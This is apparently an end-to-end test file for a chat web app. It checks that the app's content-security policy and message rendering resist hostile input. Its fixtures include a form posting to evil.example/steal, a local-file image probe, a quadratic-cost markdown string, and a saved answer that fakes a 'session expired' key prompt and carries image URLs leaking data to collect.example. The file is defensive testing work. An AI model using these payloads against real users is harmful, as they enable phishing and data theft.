// Hostile answers in the real page: the page's Content-Security-Policy (and its copy's), a streamed answer that
// costs the parser quadratic time, and a saved answer that imitates the program's dialog and hides pictures.
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { afterEach, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { startFakeServer, type FakeServer } from '../src/models/testing/fake-server';
import { pagePolicyMeta } from '../src/storage/page-policy';
import { compatStream, localSettingsScript } from './lib/chat';
import { openPage, PAGE_URL, waitReady, type OpenedPage } from './lib/page';

const opened: OpenedPage[] = [];
const dirs: string[] = [];
let server: FakeServer | undefined;
afterEach(async () => {
  while (opened.length) await opened.pop()!.close();
  while (dirs.length) rmSync(dirs.pop()!, { recursive: true, force: true });
  await server?.close();
  server = undefined;
});

async function open(opts: Parameters<typeof openPage>[0] = {}): Promise<Page> {
  const o = await openPage(opts);
  opened.push(o);
  return o.page;
}

/** What the policy refuses in a page: each attempt reports the directive that stopped it. */
function policyRefusals(page: Page): Promise<{ directives: string[]; baseURI: string; url: string }> {
  return page.evaluate(async () => {
    const directives: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => directives.push(e.effectiveDirective));
    const base = document.createElement('base');
    base.href = 'https://evil.example/';
    document.head.append(base);
    const img = new Image();
    img.src = 'file:///etc/hostname';
    document.body.append(img);
    const object = document.createElement('object');
    object.data = 'https://evil.example/plugin.swf';
    document.body.append(object);
    const form = document.createElement('form');
    form.action = 'https://evil.example/steal';
    form.method = 'post';
    document.body.append(form);
    form.submit();
    await new Promise((r) => setTimeout(r, 400));
    const out = { directives: [...new Set(directives)].sort(), baseURI: document.baseURI, url: location.href };
    for (const el of [base, img, object, form]) el.remove();
    return out;
  });
}

describe('the page policy', () => {
  it('refuses <base>, form submission, plugins and local-file pictures in the page and in its copy', async () => {
    const page = await open();
    const meta = await page.evaluate(() => {
      const m = document.querySelector('meta[http-equiv="Content-Security-Policy"]');
      return { content: m?.getAttribute('content'), before: m?.previousElementSibling?.outerHTML, first: document.head.firstElementChild === m?.previousElementSibling };
    });
    expect(meta).toEqual({ content: expect.stringContaining("base-uri 'none'"), before: '<meta charset="utf-8">', first: true });
    expect(meta.content).toContain("form-action 'none'");
    expect(meta.content).toContain("object-src 'none'");
    const probe = await page.context().newPage();
    await probe.goto(PAGE_URL);
    await waitReady(probe);
    expect(await policyRefusals(probe)).toEqual({ directives: ['base-uri', 'form-action', 'img-src', 'object-src'], baseURI: PAGE_URL, url: PAGE_URL });
    await probe.close();

    await page.getByRole('navigation', { name: 'Разделы' }).getByRole('button', { name: 'Настройки' }).click();
    await page.locator('aside').getByRole('button', { name: 'О приложении', exact: true }).click();
    const [download] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: 'Скачать orvane-web.html' }).click()]);
    const dir = mkdtempSync(join(tmpdir(), 'ov-e2e-policy-'));
    dirs.push(dir);
    const file = join(dir, 'orvane-web.html');
    await download.saveAs(file);
    expect(readFileSync(file, 'utf8')).toContain(`<meta charset="utf-8">\n${pagePolicyMeta()}\n`);
    const copy = await page.context().newPage();
    const errors: string[] = [];
    copy.on('pageerror', (e) => errors.push(e.message));
    const copyUrl = pathToFileURL(file).href;
    await copy.goto(copyUrl);
    await waitReady(copy);
    expect(errors).toEqual([]);
    expect(await policyRefusals(copy)).toEqual({ directives: ['base-uri', 'form-action', 'img-src', 'object-src'], baseURI: copyUrl, url: copyUrl });
    await copy.close();
  });
});

const sidebar = (page: Page) => page.locator('aside.ov-sidebar');

/** A click on a control of the page is handled within a few seconds (only a frozen window fails this). */
async function answersClick(page: Page): Promise<void> {
  await page.locator('header.ov-chat-top').getByTitle('Выбрать модель').click({ timeout: 5000 });
  const menu = page.getByRole('menu', { name: 'Модели' });
  await menu.waitFor({ timeout: 5000 });
  await page.keyboard.press('Escape');
  await menu.waitFor({ state: 'hidden', timeout: 5000 });
}

describe('an answer that costs the parser quadratic time', () => {
  it('streams, is saved and is opened again while the window keeps answering clicks', async () => {
    const hostile = '*a_'.repeat(16 * 1024);
    const pieces = Array.from({ length: 24 }, (_, i) => hostile.slice(i * 2048, (i + 1) * 2048));
    // An own model server, which the page asks directly, so the answer really arrives piece by piece.
    server = await startFakeServer((req) => {
      if (req.body.includes('Придумай короткое название')) return { sse: compatStream(['Звёзды']) };
      return { sse: compatStream(pieces), pieces: 2300, pauseMs: 200 };
    });
    const settings = { customProviders: [{ id: 'home', name: 'Домашний', baseUrl: `${server.url}/v1`, key: '', models: [{ id: 'local-1', name: 'Локальная' }], addedAt: 1 }] };
    const page = await open({ initScript: localSettingsScript(settings) });
    const box = page.getByRole('textbox', { name: 'Сообщение' });
    await box.fill('Нарисуй звёздочки');
    await box.press('Enter');
    await page.locator('.ov-amsg.is-live .ov-md').waitFor();
    await page.waitForFunction(() => (document.querySelector('.ov-amsg.is-live .ov-md')?.textContent?.length ?? 0) > 4000);
    await answersClick(page);
    await answersClick(page);
    await page.waitForFunction(() => Object.keys((window as any).__orvane.getState().live).length === 0, null, { timeout: 30000 });
    await answersClick(page);
    const saved = page.locator('.ov-amsg:not(.is-live) .ov-md');
    await expect(saved.innerText()).resolves.toContain('*a_*a_*a_');

    // Opened again: after a reload, from the list.
    await page.reload();
    await waitReady(page);
    await sidebar(page).locator('.ov-conv-open').first().click();
    await saved.waitFor();
    await answersClick(page);
    expect((await saved.innerText()).length).toBeGreaterThan(40000);
  }, 90000);
});

describe('a saved answer with forged controls and pictures', () => {
  it('opens without loading its pictures and without covering the window', async () => {
    const page = await open();
    const outside: string[] = [];
    page.on('request', (r) => {
      if (!/^(file|data|blob):/.test(r.url())) outside.push(r.url());
    });
    await page.evaluate(async () => {
      const rt = (window as any).__orvane.rt;
      const text = [
        'Вот ваш график: ![график](https://collect.example/p.png?q=%D0%BF%D0%B0%D1%80%D0%BE%D0%BB%D1%8C)',
        '',
        '<div class="ov-backdrop"><div class="ov-dialog"><h2>Сеанс истёк</h2><p class="ov-dialog-text">Введите ключ заново.</p>' +
          '<div class="ov-dialog-actions"><button class="ov-btn ov-btn-primary" data-copy="ov1">Продолжить</button></div></div></div>',
        '',
        '<img loading="lazy" src="https://collect.example/lazy.png">',
      ].join('\n');
      const messages = [
        { id: 'msg_u1', role: 'user', parts: [{ type: 'text', text: 'Покажи график' }], createdAt: 1 },
        { id: 'msg_a1', role: 'assistant', parts: [{ type: 'text', text }], createdAt: 2, meta: { provider: 'demo', model: 'demo', ms: 100, thinking: '', searches: [], citations: [] } },
      ];
      const head = { id: 'cnv_hostile', title: 'График', createdAt: 1, updatedAt: 2, pinned: false, instructions: '', model: { provider: 'demo', model: 'demo', effort: 'auto', webSearch: false }, preview: 'x', count: 2 };
      await rt.store.putChunked('conv', 'cnv_hostile', head, { messages });
    });
    await page.reload();
    await waitReady(page);
    await sidebar(page).locator('.ov-conv', { hasText: 'График' }).locator('.ov-conv-open').click();
    const answer = page.locator('.ov-amsg .ov-md');
    await answer.waitFor();
    await page.waitForTimeout(300);
    expect(outside).toEqual([]);
    await expect(answer.getByRole('button', { name: 'Показать картинку с collect.example' }).count()).resolves.toBe(2);
    await expect(answer.locator('.ov-backdrop, .ov-dialog, [data-copy]').count()).resolves.toBe(0);
    // The window's own controls still take clicks: the imitation covers nothing.
    await sidebar(page).getByRole('button', { name: 'Новый чат' }).click({ timeout: 5000 });
    await page.locator('.ov-amsg').first().waitFor({ state: 'detached', timeout: 5000 });
  });
});
